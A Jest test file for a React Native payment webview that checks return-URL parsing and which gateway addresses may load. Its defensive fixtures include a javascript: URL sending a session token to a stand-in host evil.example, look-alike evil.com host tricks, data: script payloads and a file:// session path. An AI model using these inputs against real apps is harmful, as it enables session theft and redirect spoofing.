import { act } from '@testing-library/react-native';
import { pushScreen } from '@/app/navigation';
import { RETURN_URL } from '@/app/constants/returnUrl';
import { renderScreen, resetApp, HEAD, screen, SCREEN_ID } from '@/test';
import { handleSuccess } from '../handleSuccess';
import PayWeb from '../PayWeb';

jest.mock('@/app/navigation', () => ({ ...jest.requireActual('@/app/navigation'), pushScreen: jest.fn() }));

const PARAMS = { PaymentMethodId: 85, TotalPay: '900' };

beforeEach(() => {
  (pushScreen as jest.Mock).mockClear();
  resetApp({ profile: HEAD, language: 'en' });
});

describe('handleSuccess', () => {
  it("splits the example return into three raw keys, '+' kept", () => {
    expect(handleSuccess(`${RETURN_URL}?vnp_Amount=900&vnp_OrderInfo=Thanh+toan&vnp_TxnRef=12`)).toEqual({
      vnp_Amount: '900',
      vnp_OrderInfo: 'Thanh+toan',
      vnp_TxnRef: '12',
    });
  });

  it.each<[string, string, Record<string, string>]>([
    ['a value holding "=" stays whole', '?vnp_SecureHash=abc==&b=1', { vnp_SecureHash: 'abc==', b: '1' }],
    ['a fragment is dropped from the last value', '?a=1&b=2#done', { a: '1', b: '2' }],
    ['percent escapes stay as they came', '?vnp_OrderInfo=Thanh%20toan', { vnp_OrderInfo: 'Thanh%20toan' }],
    ['a later key replaces an earlier one', '?a=1&a=2', { a: '2' }],
    ['a part without "=" has no value and is left out', '?a&b=', { b: '' }],
    ['keys keep their capitals', '?VNP_TXNREF=12', { VNP_TXNREF: '12' }],
  ])('%s', (_name, query, expected) => {
    expect(handleSuccess(`${RETURN_URL}${query}`)).toEqual(expected);
  });
});

describe('payWeb', () => {
  const render = () => renderScreen(PayWeb, { url: 'https://gateway.example/pay/1', code: 'DH1', params: PARAMS, componentIdToBackIn: 'detail-1' });
  const navigate = (url: string): boolean => {
    let allowed = true;
    act(() => {
      allowed = screen.getByTestId('gatewayView').props.onShouldStartLoadWithRequest({ url });
    });
    return allowed;
  };
  const upper = RETURN_URL.toUpperCase();

  it('refuses the return and opens the result with the raw query, the code, the body and the screen to come back to', () => {
    render();
    expect(navigate(`${RETURN_URL}?vnp_TxnRef=12&vnp_Amount=900`)).toBe(false);
    expect(pushScreen).toHaveBeenCalledWith(SCREEN_ID, 'paySuccess', {
      result: { vnp_TxnRef: '12', vnp_Amount: '900' },
      code: 'DH1',
      params: PARAMS,
      componentIdToBackIn: 'detail-1',
    });
  });

  it('catches a return written in capitals and keeps the keys as they came', () => {
    render();
    expect(navigate(`${upper}?VNP_TXNREF=12`)).toBe(false);
    expect((pushScreen as jest.Mock).mock.calls[0][2].result).toEqual({ VNP_TXNREF: '12' });
  });

  it('handles a second report of the same return only once', () => {
    render();
    navigate(`${RETURN_URL}?a=1`);
    expect(navigate(`${RETURN_URL}?a=1`)).toBe(false);
    expect(pushScreen).toHaveBeenCalledTimes(1);
  });

  it.each([
    ['the gateway page', 'https://gateway.example/pay/1/step'],
    ['a look-alike host', RETURN_URL.replace('://', '://evil.') + '?a=1'],
    ['a host that only starts alike', RETURN_URL + '.evil.com/?a=1'],
    ['a user name before another host', RETURN_URL + '@evil.com/?a=1'],
    ['another port', RETURN_URL.replace(/(:\d+)?$/, ':8443') + '/?a=1'],
  ])('loads %s', (_name, url) => {
    render();
    expect(navigate(url)).toBe(true);
    expect(pushScreen).not.toHaveBeenCalled();
  });

  it.each([
    ['http', 'http://gateway.example/pay/1', true],
    ['https', 'https://gateway.example/pay/1', true],
    ['https in capitals, with a port and a user name', 'HTTPS://shop@gateway.example:8443/pay?a=1', true],
    ['javascript', 'javascript:fetch("https://evil.example/?t="+sessionStorage.token)', false],
    ['javascript in mixed case behind a space', ' JavaScript:alert(1)', false],
    ['data', 'data:text/html,<script>alert(1)</script>', false],
    ['file', 'file:///data/data/app/session.json', false],
    ['intent', 'intent://pay#Intent;scheme=bank;end', false],
    ['a scheme hidden by a line break', 'java\nscript:alert(1)', false],
    ['a tab inside the scheme', 'ht\ttps://gateway.example/pay', false],
    ['http without a host', 'https:///pay', false],
    ['a backslash for the slashes', 'https:\\\\gateway.example/pay', false],
    ['an address without a scheme', '//gateway.example/pay', false],
    ['an unparsable text', 'not an address', false],
  ])('the gateway address: %s opens: %p', (_name, url, opens) => {
    renderScreen(PayWeb, { url, code: 'DH1', params: PARAMS });
    if (opens) {
      expect(screen.getByTestId('gatewayView').props.source).toEqual({ uri: url });
      expect(screen.queryByText('No information found')).toBeNull();
    } else {
      expect(screen.queryByTestId('gatewayView')).toBeNull();
      expect(screen.getByText('No information found')).toBeTruthy();
    }
  });

  it('shows "No information found" when the page fails to load', () => {
    render();
    act(() => screen.getByTestId('gatewayView').props.onError());
    expect(screen.getByText('No information found')).toBeTruthy();
  });
});
